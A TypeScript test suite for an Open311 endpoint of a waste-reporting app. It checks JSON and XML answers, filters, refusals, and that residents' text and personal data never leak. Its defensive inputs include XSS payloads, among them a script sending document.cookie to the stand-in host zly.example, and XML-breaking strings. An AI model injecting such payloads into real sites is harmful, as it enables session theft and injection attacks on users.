/*
 * Drives the Open311 endpoint through a test app and checks what comes back in JSON and in XML.
 * Requests go through `ask`, which checks the content type and reduces both formats to the same
 * list of records, so one table of cases can serve both. Each describe block starts its own app
 * before its tests and closes it afterwards, and the tests inside a block share that app's
 * reports. The blocks cover the endpoint's filters and refusals, the values derived from a report,
 * and the absence of residents' own text. Report ids are assumed to follow the order of sending,
 * so reports are sent one at a time.
 */
import assert from 'node:assert/strict';
import { after, before, describe, test } from 'node:test';
import { DOMParser, onWarningStopParsing, type Element } from '@xmldom/xmldom';
import sharp from 'sharp';
import type { ReportForm } from '@orvo/records';
import { sendReport } from '../panel/test-panel.ts';
import { startTestApp, type TestApp } from '../test-app.ts';

/** Every member the GeoReport v2 standard gives a service request. */
const STANDARD_REQUEST_FIELDS = new Set([
  'service_request_id',
  'status',
  'status_notes',
  'service_name',
  'service_code',
  'description',
  'agency_responsible',
  'service_notice',
  'requested_datetime',
  'updated_datetime',
  'expected_datetime',
  'address',
  'address_id',
  'zipcode',
  'lat',
  'long',
  'media_url',
]);

/**
 * Made once while the module loads. The same base64 text is sent as a report's photo and, cut to
 * its first 12 characters, searched for in the answers.
 */
const PHOTO = (
  await sharp({ create: { width: 8, height: 8, channels: 3, background: '#336699' } })
    .jpeg()
    .toBuffer()
).toString('base64');

/**
 * Hides the global fetch type of the same name in this module. Values stay unknown because JSON
 * gives numbers and booleans where XML gives text.
 */
type Request = Record<string, unknown>;
type Format = 'json' | 'xml';
/**
 * Each value doubles as the ending put into the address, so a case looped over this list is asked
 * for once per format.
 */
const FORMATS: readonly Format[] = ['json', 'xml'];

/**
 * What readXml keeps of a document. Members are keyed by element name, so their order within a
 * record is not compared later.
 */
interface XmlList {
  root: string;
  items: { name: string; members: Record<string, string> }[];
}

/**
 * The standard's XML read back by a strict parser of its own (any error or warning throws):
 * a list element of records, each member an element holding text.
 */
const ELEMENT_NODE = 1;
/**
 * These are the DOM's nodeType numbers. A CDATA section has a number of its own, 4, so readXml
 * would refuse a member written that way.
 */
const TEXT_NODE = 3;

function readXml(text: string): XmlList {
  // Checked on the raw text, since even a blank or a byte order mark before the declaration must
  // fail here.
  assert.ok(text.startsWith('<?xml version="1.0" encoding="UTF-8"?>'), 'the XML declaration comes first');
  const doc = new DOMParser({ onError: onWarningStopParsing }).parseFromString(text, 'text/xml');
  const root = doc.documentElement;
  assert.ok(root !== null);
  // The writer pretty-prints, so line breaks and indentation stand between elements as text nodes.
  // Those trim to nothing and are skipped; a node with real text among the elements fails the
  // assertion.
  const children = (element: Element): Element[] => {
    const elements: Element[] = [];
    for (const node of Array.from(element.childNodes)) {
      if (node.nodeType === ELEMENT_NODE) elements.push(node as Element);
      else assert.equal(node.textContent?.trim(), '', `no loose text in <${element.tagName}>`);
    }
    return elements;
  };
  return {
    root: root.tagName,
    items: children(root).map((item) => ({
      name: item.tagName,
      members: Object.fromEntries(
        children(item).map((member) => {
          // An empty element has no child nodes, passes `every` and reads as an empty string. A
          // nested element fails here, so markup that got through unescaped would be noticed.
          const inner = Array.from(member.childNodes);
          assert.ok(
            inner.every((node) => node.nodeType === TEXT_NODE),
            `<${member.tagName}> holds text only`,
          );
          return [member.tagName, member.textContent ?? ''];
        }),
      ),
    })),
  };
}

/** A JSON record as its XML form says it: every member as text. */
function asText(record: Request): Record<string, string> {
  // The same String conversion the XML writer applies: false becomes "false" and 51.752 becomes
  // "51.752". A member absent from the JSON record stays absent here, as it must in the XML.
  return Object.fromEntries(Object.entries(record).map(([key, value]) => [key, String(value)]));
}

/**
 * Both formats end up in this shape. `raw` is kept beside the parsed records so that a test can
 * also search the exact text sent.
 */
interface Answer {
  status: number;
  raw: string;
  /** The records, JSON's own or XML's members as text. */
  records: Record<string, unknown>[];
  /** For XML, the list's and the items' element names. */
  names?: { root: string; item: string[] };
}

/** GET on the endpoint, its answer checked to be in the form the resource's ending asks for. */
async function ask(t: TestApp, url: string): Promise<Answer> {
  // inject hands the request to Fastify without opening a network port. The address given to this
  // helper starts after the version prefix, for example "/requests.json?status=open".
  const res = await t.app.inject(`/open311/v2${url}`);
  const type = String(res.headers['content-type']);
  // The ending counts only at the end of the path or just before the query, as in
  // "/requests.xml?status=open". Refusals go through the same branch, so an error to an .xml
  // address must be XML too.
  if (/\.xml(\?|$)/.test(url)) {
    assert.equal(type, 'text/xml; charset=utf-8');
    const list = readXml(res.body);
    return {
      status: res.statusCode,
      raw: res.body,
      records: list.items.map((item) => item.members),
      names: { root: list.root, item: list.items.map((item) => item.name) },
    };
  }
  // Everything else must be JSON, including a refusal for an ending the endpoint does not have,
  // such as .csv.
  assert.match(type, /^application\/json; charset=utf-8/);
  return { status: res.statusCode, raw: res.body, records: res.json() as Request[] };
}

describe('the Open311 endpoint', () => {
  let t: TestApp;
  before(async () => {
    t = await startTestApp();
    // Five reports, one in each state; the third has no position.
    for (let i = 1; i <= 5; i++) {
      // Awaited one by one, so that report i gets id i; the updates below and the expected ids
      // rely on it. None of the kinds "rodzaj 1" to "rodzaj 5" is a dictionary name.
      await sendReport(t, {
        RodzajSmieci: `rodzaj ${i}`,
        ...(i === 3 ? { LatLng: null, OpisLokalizacji: 'Dębina' } : {}),
      });
    }
    // States are written straight into the table, with chosen update times that the expected
    // answers can name. Report 1 is left in the state it was received in.
    const db = t.db();
    const set = db.prepare('UPDATE report SET state = ?, updated_at = ? WHERE id = ?');
    set.run('accepted', '2026-11-20T09:30:00.000Z', 2);
    set.run('in_progress', '2026-11-20T09:40:00.000Z', 3);
    set.run('done', '2026-11-20T09:50:00.000Z', 4);
    set.run('rejected', '2026-11-20T09:55:00.000Z', 5);
    // Received 100 days before the test's today: outside the default window.
    db.prepare("UPDATE report SET received_at = '2026-08-12T08:00:00.000Z' WHERE id = 1").run();
  });
  after(() => t.close());

  // Reads `t` when called, not when defined: the variable is assigned only once the before hook
  // has run.
  const get = (url: string) => ask(t, url);
  const ids = (requests: Record<string, unknown>[]) => requests.map((r) => r['service_request_id']);
  // Asking by id skips the default date window, so this query also brings report 1, which a plain
  // list leaves out.
  const ALL = '?service_request_id=1,2,3,4,5';

  test('lists its one service with the standard’s members, in JSON and in XML', async () => {
    const { status, records } = await get('/services.json');
    assert.equal(status, 200);
    // The description is copied from the answer, so its wording is free, but strict comparison
    // still fails if the member is missing. The other members must match exactly, and an extra one
    // fails.
    assert.deepEqual(records, [
      {
        service_code: 'porzucone-odpady',
        service_name: 'Porzucone odpady',
        description: records[0]?.['description'],
        metadata: false,
        type: 'blackbox',
        keywords: 'odpady,śmieci,wysypisko,porzucone odpady',
        group: 'Odpady',
      },
    ]);
    const xml = await get('/services.xml');
    assert.equal(xml.status, 200);
    assert.deepEqual(xml.names, { root: 'services', item: ['service'] });
    // In the XML the boolean `metadata` can only be the text "false", hence the conversion before
    // comparing.
    assert.deepEqual(xml.records, records.map(asText));
  });

  test('a request has only the standard’s members, times with Korvask’s offset, a rough position and nothing the resident wrote', async () => {
    const { status, records, raw } = await get(`/requests.json${ALL}`);
    assert.equal(status, 200);
    // The ids were asked for in ascending order and come back newest first: the order of the query
    // does not decide the order of the answer.
    assert.deepEqual(ids(records), ['5', '4', '3', '2', '1']);
    for (const request of records) {
      for (const key of Object.keys(request)) assert.ok(STANDARD_REQUEST_FIELDS.has(key), key);
      // Requires seconds and a numeric offset. A time ending in Z or carrying milliseconds would
      // fail.
      assert.match(
        String(request['requested_datetime']),
        /^\d{4}-\d{2}-\d{2}T\d{2}:\d{2}:\d{2}[+-]\d{2}:\d{2}$/,
      );
    }
    // Holds words of the form, the place sent with report 3, the kinds sent, and the names of
    // members that must not appear. Searching the raw body finds them wherever they stand.
    assert.doesNotMatch(raw, /Piotr|Zieliński|piotr@example\.pl|media_url|Leśna|Dębina|rodzaj|address/);
    // The whole record is compared, so an extra member fails as well. The stored update time 09:50
    // UTC appears as 10:50 with the offset +01:00.
    assert.deepEqual(
      records.find((r) => r['service_request_id'] === '4'),
      {
        service_request_id: '4',
        status: 'closed',
        status_notes: 'Stan w ORVO: zakończone.',
        service_name: 'Porzucone odpady',
        service_code: 'porzucone-odpady',
        // "rodzaj 4" is no waste type of the dictionary.
        description: 'Inne odpady',
        agency_responsible: 'ORVO',
        requested_datetime: '2026-11-20T10:00:00+01:00',
        updated_datetime: '2026-11-20T10:50:00+01:00',
        // Sent as 51.7523, 19.4611: three decimals, about 100 m.
        lat: 51.752,
        long: 19.461,
      },
    );
    // Report 3 was sent with a null position. Both members must be left out altogether, not sent
    // as null or zero.
    const unplaced = records.find((r) => r['service_request_id'] === '3');
    assert.ok(unplaced !== undefined && !('lat' in unplaced) && !('long' in unplaced));
  });

  test('the firm’s states are open until done or rejected', async () => {
    const { records } = await get(`/requests.json${ALL}`);
    // Keyed by id, so this test does not depend on the order of the list. The five reports stand
    // in five different states, and both the status and its Polish note are checked for each.
    const mapped = Object.fromEntries(
      records.map((r) => [r['service_request_id'], [r['status'], r['status_notes']]]),
    );
    assert.deepEqual(mapped, {
      '1': ['open', 'Stan w ORVO: nowe.'],
      '2': ['open', 'Stan w ORVO: przyjęte.'],
      '3': ['open', 'Stan w ORVO: w realizacji.'],
      '4': ['closed', 'Stan w ORVO: zakończone.'],
      '5': ['closed', 'Stan w ORVO: odrzucone.'],
    });
  });

  test('the standard’s filters, in both formats', async (s) => {
    // Each case pairs a query with the ids expected, in order. Reports 2 to 5 were received at
    // 09:00 UTC on 20 November 2026 and report 1 at 08:00 UTC on 12 August. A start on 12 August
    // at 08:00 therefore ends on 10 November and finds report 1 alone, while a start on 22 August
    // at 08:59:59 ends one second before the others arrived and finds nothing. The plus sign of an
    // offset is written %2B because a bare plus in a query is read as a space.
    const cases: [string, string[]][] = [
      ['', ['5', '4', '3', '2']],
      ['?status=open', ['3', '2']],
      ['?status=closed', ['5', '4']],
      ['?status=open,closed', ['5', '4', '3', '2']],
      // A list declared several times is the same list.
      ['?status=open&status=closed', ['5', '4', '3', '2']],
      ['?status=closed&status=', ['5', '4']],
      // An empty parameter is one not given.
      ['?status=&service_code=&start_date=&end_date=&jurisdiction_id=', ['5', '4', '3', '2']],
      ['?start_date=2026-08-12T10:00:00%2B02:00&end_date=2026-08-12T10:00:00%2B02:00', ['1']],
      ['?start_date=2026-08-12T10:00:01%2B02:00&end_date=2026-09-01T00:00:00Z', []],
      // A span of 90 days exactly, both ends included.
      ['?start_date=2026-08-22T09:00:00Z&end_date=2026-11-20T09:00:00Z', ['5', '4', '3', '2']],
      // Without an end: the 90 days from the start.
      ['?start_date=2026-08-12T08:00:00Z', ['1']],
      ['?start_date=2026-08-22T09:00:00Z', ['5', '4', '3', '2']],
      ['?start_date=2026-08-22T08:59:59Z', []],
      // Without a start: the 90 days before the end.
      ['?end_date=2026-09-01T00:00:00Z', ['1']],
      ['?end_date=2026-11-20T08:59:59Z', []],
      // The same date twice is that date.
      ['?start_date=2026-08-12&end_date=2026-08-13&start_date=2026-08-12', ['1']],
      ['?service_request_id=4,1&status=open', ['4', '1']],
      ['?service_request_id=4&service_request_id=1', ['4', '1']],
      // Request ids override every other parameter, even a wrong one.
      ['?service_request_id=4&start_date=jutro', ['4']],
      ['?service_code=porzucone-odpady&status=closed', ['5', '4']],
      ['?service_code=dziury-w-drodze&service_code=porzucone-odpady&status=closed', ['5', '4']],
      ['?service_code=dziury-w-drodze', []],
      ['?jurisdiction_id=korvask.pl&status=closed', ['5', '4']],
      ['?jurisdiction_id=Korvask.PL&status=closed', ['5', '4']],
    ];
    for (const [query, expected] of cases) {
      for (const format of FORMATS) {
        await s.test(`${format} ${query === '' ? 'no filter' : query}`, async () => {
          const { status, records } = await get(`/requests.${format}${query}`);
          assert.equal(status, 200);
          // Compared as a list, not as a set, so a change in sorting fails here too.
          assert.deepEqual(ids(records), expected);
        });
      }
    }
  });

  test('one request by its id, in a list of one', async (s) => {
    for (const url of [
      '/requests/2.json',
      '/requests/2.xml',
      '/requests/2.json?jurisdiction_id=korvask.pl',
    ]) {
      await s.test(url, async () => {
        const { status, records } = await get(url);
        assert.equal(status, 200);
        assert.deepEqual(ids(records), ['2']);
      });
    }
  });

  test('every XML answer is well-formed and says what the JSON one says', async (s) => {
    // Each case gives the address without its ending, then the list's and the items' element
    // names. The set includes an empty answer, a report without a position and one with it.
    const cases: [string, string, string][] = [
      ['/services', 'services', 'service'],
      ['/requests', 'service_requests', 'request'],
      [`/requests${ALL}`, 'service_requests', 'request'],
      ['/requests?service_code=dziury-w-drodze', 'service_requests', 'request'],
      ['/requests/3', 'service_requests', 'request'],
      ['/requests/4', 'service_requests', 'request'],
    ];
    for (const [resource, root, item] of cases) {
      await s.test(resource, async () => {
        // The ending belongs to the path, so the query is taken off and put back after it:
        // "/requests?a=1" becomes "/requests.xml?a=1".
        const [path, query = ''] = resource.split('?');
        const suffix = query === '' ? '' : `?${query}`;
        const json = await get(`${path}.json${suffix}`);
        const xml = await get(`${path}.xml${suffix}`);
        assert.equal(xml.status, 200);
        // One item name is expected per JSON record. For an empty answer that is an empty list,
        // yet the root element must still be there.
        assert.deepEqual(xml.names, { root, item: json.records.map(() => item) });
        assert.deepEqual(xml.records, json.records.map(asText));
      });
    }
  });

  test('refusals in the standard’s error form, in the format asked for', async (s) => {
    // {f} marks where the format goes. The span cases sit just past the limit: 22 August 09:00:00
    // to 20 November 09:00:01 is 90 days and one second. The invalid encoding and the 120-digit id
    // are refused by the framework itself, yet must come in the same error form as the endpoint's
    // own refusals.
    const cases: [string, number, RegExp][] = [
      ['/requests.{f}?status=pending', 400, /status: "pending"/],
      ['/requests.{f}?start_date=20.11.2026', 400, /start_date/],
      ['/requests.{f}?start_date=2026-11-20T10:00:00', 400, /W3C/],
      ['/requests.{f}?start_date=2026-02-30T00:00:00Z', 400, /start_date: "2026-02-30T00:00:00Z"/],
      ['/requests.{f}?end_date=2026-11-20T24:00:00Z', 400, /end_date/],
      ['/requests.{f}?start_date=2026-11-20&end_date=2026-11-19', 400, /wcześniejsza/],
      ['/requests.{f}?start_date=2000-01-01T00:00:00Z&end_date=2030-01-01T00:00:00Z', 400, /90 dni/],
      ['/requests.{f}?start_date=2026-08-22T09:00:00Z&end_date=2026-11-20T09:00:01Z', 400, /90 dni/],
      // One date given twice over, as two different dates: which one was meant is not guessed.
      ['/requests.{f}?start_date=2026-11-01&start_date=2026-11-02', 400, /start_date: podano różne/],
      ['/requests.{f}?service_request_id=1,x', 400, /service_request_id/],
      ['/requests.{f}?jurisdiction_id=warszawa.pl', 404, /jurisdiction_id: .*warszawa\.pl/],
      ['/services.{f}?jurisdiction_id=warszawa.pl', 404, /jurisdiction_id/],
      ['/requests/2.{f}?jurisdiction_id=warszawa.pl', 404, /jurisdiction_id/],
      ['/requests/999.{f}', 404, /999/],
      ['/requests/abc.{f}', 400, /./],
      ['/requests/%zz.{f}', 400, /kodowanie/],
      [`/requests/${'1'.repeat(120)}.{f}`, 414, /za długi/],
      ['/services/porzucone-odpady.{f}', 404, /porzucone-odpady/],
    ];
    for (const [template, status, message] of cases) {
      for (const format of FORMATS) {
        const url = template.replace('{f}', format);
        await s.test(url, async () => {
          const res = await get(url);
          assert.equal(res.status, status);
          if (format === 'xml') assert.deepEqual(res.names, { root: 'errors', item: ['error'] });
          assert.equal(res.records.length, 1);
          // The code is a number in JSON and text in XML; converting both sides lets one assertion
          // serve the two.
          assert.equal(String(res.records[0]?.['code']), String(status));
          assert.match(String(res.records[0]?.['description']), message);
        });
      }
    }
    await s.test('a format the endpoint does not have is not found', async () => {
      const res = await get('/requests.csv');
      assert.equal(res.status, 404);
      // Strict comparison without conversion: in JSON the code has to be a number. The message
      // names the full path, prefix included.
      assert.deepEqual(res.records, [
        { code: 404, description: 'Nie ma takiego zasobu: /open311/v2/requests.csv.' },
      ]);
    });
  });
});

describe('what a request says of a report', () => {
  let t: TestApp;
  before(async () => {
    t = await startTestApp();
  });
  after(() => t.close());

  // Sends one report and reads it back as the first of the list, which is newest first. This works
  // only while the cases are awaited in turn, since a report sent in between would take that
  // place.
  const sent = async (form: Partial<ReportForm>): Promise<Request> => {
    await sendReport(t, form);
    const { records } = await ask(t, '/requests.json');
    const newest = records[0];
    assert.ok(newest !== undefined);
    return newest;
  };

  test('the description is the dictionary’s name of the kind of waste, or a fixed one', async (s) => {
    // Letter case and extra spaces do not matter, and the answer uses the dictionary's own
    // spelling. The whole text must match: a dictionary name followed by anything else falls back
    // to the fixed description, as does an empty kind.
    const cases: [string, string][] = [
      ['Gabaryty', 'Gabaryty'],
      ['szkło', 'Szkło'],
      ['  metale   i tworzywa SZTUCZNE ', 'Metale i tworzywa sztuczne'],
      ['opony', 'Inne odpady'],
      ['Gabaryty: stara kanapa sąsiada', 'Inne odpady'],
      ['', 'Inne odpady'],
    ];
    for (const [kind, description] of cases) {
      await s.test(`"${kind}" → ${description}`, async () => {
        assert.equal((await sent({ RodzajSmieci: kind }))['description'], description);
      });
    }
  });

  test('the position is rounded to three decimals, about 100 m', async (s) => {
    // The middle case lies close to the halfway points: 51.75250001 goes up to 51.753 and
    // 19.46149999 goes down to 19.461. Values with fewer decimals come back unchanged, as numbers.
    const cases: [[number, number], [number, number]][] = [
      [
        [51.7523, 19.4611],
        [51.752, 19.461],
      ],
      [
        [51.75250001, 19.46149999],
        [51.753, 19.461],
      ],
      [
        [51.7, 19],
        [51.7, 19],
      ],
    ];
    for (const [[lat, lng], [roundLat, roundLong]] of cases) {
      await s.test(`${lat}, ${lng} → ${roundLat}, ${roundLong}`, async () => {
        const request = await sent({ LatLng: { lat, lng } });
        assert.deepEqual([request['lat'], request['long']], [roundLat, roundLong]);
      });
    }
  });
});

describe('what residents write never leaves through Open311', () => {
  /** What each report carries, and the pieces of it that no answer may hold. */
  const HOSTILE: [string, Partial<ReportForm>, string[]][] = [
    [
      'a name, a phone number and an e-mail as the place',
      { OpisLokalizacji: 'Jan Kowalski, tel. 600 100 200, jan@example.com' },
      ['Kowalski', '600 100 200', 'jan@example.com'],
    ],
    [
      'markup as the kind of waste',
      { RodzajSmieci: '</dd><svg onload=alert(1)>' },
      ['svg', 'onload', 'alert(1)', '</dd>'],
    ],
    [
      'a script as the place',
      { OpisLokalizacji: '<script>fetch("https://zly.example/?c="+document.cookie)</script>' },
      ['<script', 'fetch(', 'zly.example', 'document.cookie'],
    ],
    [
      'a dictionary name with a person and a number',
      { RodzajSmieci: 'Gabaryty – kanapa od p. Nowaka, 501-222-333' },
      ['Nowaka', '501-222-333', 'kanapa'],
    ],
    ['a free-text kind', { RodzajSmieci: 'opony, dzwonić 600100200' }, ['opony', '600100200', 'dzwonić']],
    [
      'text that would close an XML element',
      { RodzajSmieci: ']]></description><lat>0</lat>', OpisLokalizacji: '&amp; &lt; "cytat" \'apostrof\'' },
      [']]>', '<lat>0', 'cytat', 'apostrof'],
    ],
    [
      'the sender',
      { Imie: 'Bożena', Nazwisko: 'Wiśniewska-Zaręba', Email: 'b.wisniewska@example.pl' },
      ['Bożena', 'Wiśniewska', 'b.wisniewska', 'example.pl'],
    ],
    ['a precise position', { LatLng: { lat: 51.7523456, lng: 19.4611234 } }, ['51.7523', '19.4611']],
    [
      'a photo',
      { Zdjecia: [{ Nazwa: 'kowalski-podworko.jpg', Zawartosc: PHOTO }] },
      ['kowalski-podworko', '.jpg', PHOTO.slice(0, 12), 'media_url'],
    ],
  ];
  // The pieces of every report are looked for in every answer, not just in the answer about that
  // report, so text that strays into another record is found too.
  const CHECKS: [string, string[]][] = [
    ...HOSTILE.map(([label, , pieces]): [string, string[]] => [label, pieces]),
    // The test form's own words, in every report.
    ['the rest of the form', ['Piotr', 'Zieliński', 'piotr@example.pl', 'Leśna', 'wjeździe']],
  ];

  let t: TestApp;
  before(async () => {
    t = await startTestApp();
    // Sent in the table's order into a new app, so the entry at index i becomes report i + 1. The
    // ids built in the test below depend on this.
    for (const [, form] of HOSTILE) await sendReport(t, form);
  });
  after(() => t.close());

  test('no answer holds any of it, in JSON or XML', async (s) => {
    const ids = HOSTILE.map((_, i) => String(i + 1));
    // The same reports are reached by each way in: the default list, the list by ids, and one by
    // one. Both reading paths of the endpoint are therefore searched.
    const resources = [
      '/services',
      '/requests',
      `/requests?service_request_id=${ids.join(',')}`,
      ...ids.map((id) => `/requests/${id}`),
    ];
    for (const resource of resources) {
      for (const format of FORMATS) {
        const [path, query = ''] = resource.split('?');
        const url = `${path}.${format}${query === '' ? '' : `?${query}`}`;
        await s.test(url, async (u) => {
          const answer = await ask(t, url);
          assert.equal(answer.status, 200);
          // The text sent, and the text a client reads from it once the markup is decoded.
          const decoded = answer.records.flatMap((record) => Object.values(record).map(String)).join('\n');
          // Both forms are needed. An escaped "<script" is not found in raw XML, where it reads
          // "&lt;script", but is found once decoded; text outside the records shows only in the
          // raw body.
          for (const [label, pieces] of CHECKS) {
            await u.test(label, () => {
              for (const piece of pieces) {
                assert.ok(!answer.raw.includes(piece), `the answer holds "${piece}"`);
                assert.ok(!decoded.includes(piece), `a client reads "${piece}"`);
              }
            });
          }
          // The service list has a description of its own, so the checks on a request's members do
          // not apply to it.
          if (path !== '/services') {
            for (const request of answer.records) {
              // A kind from the table above that is not exactly a dictionary name must come out as
              // the fixed description, never as the text sent.
              assert.ok(['Gabaryty', 'Inne odpady'].includes(String(request['description'])), url);
              for (const key of Object.keys(request)) assert.ok(STANDARD_REQUEST_FIELDS.has(key), key);
              assert.ok(!('address' in request) && !('media_url' in request));
            }
          }
        });
      }
    }
  });
});
